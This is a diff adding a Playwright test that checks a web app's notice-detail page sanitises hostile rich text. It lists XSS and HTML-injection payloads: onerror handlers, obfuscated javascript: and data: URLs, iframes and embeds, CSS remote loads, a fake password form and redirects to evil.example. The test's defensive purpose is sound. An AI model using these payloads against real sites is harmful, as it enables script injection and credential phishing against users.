@@ -81,3 +81,51 @@ test('the FAQ from the personal centre, a written message, the notices and the a
   await expect(section(page, 'pages/home/activityDetails').locator('.content-article__meta')).toHaveText(/^活动时间: .+ - .+$/)
   await shot(page, 'content-activity')
 })
+
+// what the operator's editor could be tricked into storing, read by the browser's own parser
+const HOSTILE_NOTICE = [
+  '<p>正文<b>要点</b></p><ul><li>第一条</li></ul>',
+  '<img src=x onerror="window.__hit=1"><img src="javascript:window.__hit=2">',
+  '<a href=" JaVa&#x53;cript:window.__hit=3">链接</a><a href="data:text/html,<script>parent.__hit=4</script>">数据</a>',
+  '<iframe src="javascript:parent.__hit=5"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
+  '<style>@import url(https://evil.example/a.css); .title-bar{display:none}</style>',
+  '<p style="background:u\\72l(https://evil.example/p.png);color:red">远程背景</p>',
+  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">遮罩</div>',
+  '<form action="https://evil.example/"><input name="pw" type="password"><button>登录</button></form>',
+  '<svg><script>window.__hit=6</script></svg><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
+].join('')
+
+test('a hostile notice body is drawn harmless by the browser', async ({ page }) => {
+  const outside: string[] = []
+  page.on('request', (r) => {
+    if (r.url().includes('evil.example')) outside.push(r.url())
+  })
+  await page.route('**/v2/Notice/detail', async (route) => {
+    const reply = await route.fetch()
+    const body = (await reply.json()) as { data: Record<string, unknown> | null }
+    await route.fulfill({ response: reply, json: { code: 1, msg: 'ok', data: { ...(body.data ?? {}), title: '安全测试', content: HOSTILE_NOTICE } } })
+  })
+  await login(page, demo.agent, demo.password)
+  await open(page, 'pages/home/notice')
+  await section(page, 'pages/home/notice').locator('.notice__row').first().click()
+  const box = section(page, 'pages/home/noticeDetails').locator('.rich-text')
+  await expect(box).toContainText('正文')
+  await expect(box.locator('li')).toHaveText('第一条')
+  await expect(box).toContainText('远程背景')
+  const found = await box.evaluate((el) => {
+    const all = (selector: string) => Array.from(el.querySelectorAll<HTMLElement>(selector))
+    return {
+      tags: all('script,style,iframe,object,embed,form,input,button,svg,base,meta').map((e) => e.tagName),
+      handlers: all('*').flatMap((e) => Array.from(e.attributes).filter((a) => a.name.startsWith('on')).map((a) => a.name)),
+      addresses: all('[href],[src]')
+        .map((e) => e.getAttribute('href') ?? e.getAttribute('src') ?? '')
+        .filter((u) => !/^(https?:|\/|[\w.-]+(\/|$))/i.test(u)),
+      styles: all('[style]').map((e) => e.getAttribute('style') ?? '').filter((s) => /url\(|position|z-index|inset/i.test(s)),
+      hit: (window as unknown as { __hit?: number }).__hit,
+    }
+  })
+  expect(found).toEqual({ tags: [], handlers: [], addresses: [], styles: [], hit: undefined })
+  await expect(page.locator('section[data-route="pages/home/noticeDetails"] .title-bar')).toBeVisible()
+  await shot(page, 'content-hostile-notice')
+  expect(outside).toEqual([])
+})
